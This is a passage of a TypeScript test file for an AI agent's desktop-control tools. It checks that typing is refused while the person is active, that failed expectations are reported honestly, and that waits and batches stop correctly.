  expect((await call('computer.key', { keys: 'Tab' })).text).toContain('The person has clicked or typed');
  expect(did()).toEqual(['act']);
});

test('the person reads of no key that is then refused', async () => {
  const { services, call, helper } = await screen('gedit', elements(letter));
  helper.answers.presence = { idleMs: 100 };
  expect((await call('computer.type', { text: 'x' })).isError).toBe(true);
  expect(services.computer.activity.current().active).toBe(false);
  helper.answers.presence = {};
  await call('computer.type', { text: 'x' });
  expect(services.computer.activity.current()).toMatchObject({ active: true, summary: 'Type 1 characters' });
});

test('what a program does not tell is no proof that an element is gone, nor the end of a wait', async () => {
  const { call, helper } = await screen('gedit', elements({ name: 'OK' }));
  const find = helper.answers.find as (args: object) => never;
  helper.answers.act = {};
  const { text } = await call('computer.act', { name: 'OK', action: 'invoke', expect: { gone: true } });
  expect(text).toContain('FAILED: element is gone (now unknown');

  let looks = 0;
  helper.answers.find = (args) => {
    if (looks++ === 1) return find(args);
    throw refusalError({ code: handsRefusals.undescribed, message: 'Nobody describes it.' });
  };
  expect((await call('computer.wait', { title: 'Letter', text: 'OK' })).text).toContain('it came');
  looks = -99;
  expect((await call('computer.wait', { text: 'OK', ms: 100 })).text).toContain('in time – Nobody describes it.');
});

test('a wait says what came, and a batch stops where a step did not do what it should', async () => {
  const { call, did } = await screen(
    'gedit',
    elements({ name: 'Saved' }, { role: 'checkbox', name: 'News', toggle: 'off', patterns: ['toggle'] }),
  );
  expect((await call('computer.wait', { text: 'nowhere', ms: 100 })).text).toMatch(/did not come in time/);
  expect((await call('computer.wait', { text: 'saved' })).text).toMatch(/it came\.\n- button "Saved"/);
  const steps = [
    { tool: 'act', args: { name: 'News', action: 'toggle', expect: { toggle: 'on' } } },
    { tool: 'key', args: { keys: 'enter' } },
  ];
  expect((await call('computer.batch', { steps })).text).toMatch(
    /^Ran 1 of 2 steps\. Stopped: #1 computer\.act did not[\s\S]*FAILED: toggle is on \(now off\)/,
  );
  expect(did()).toEqual(['act']);
});
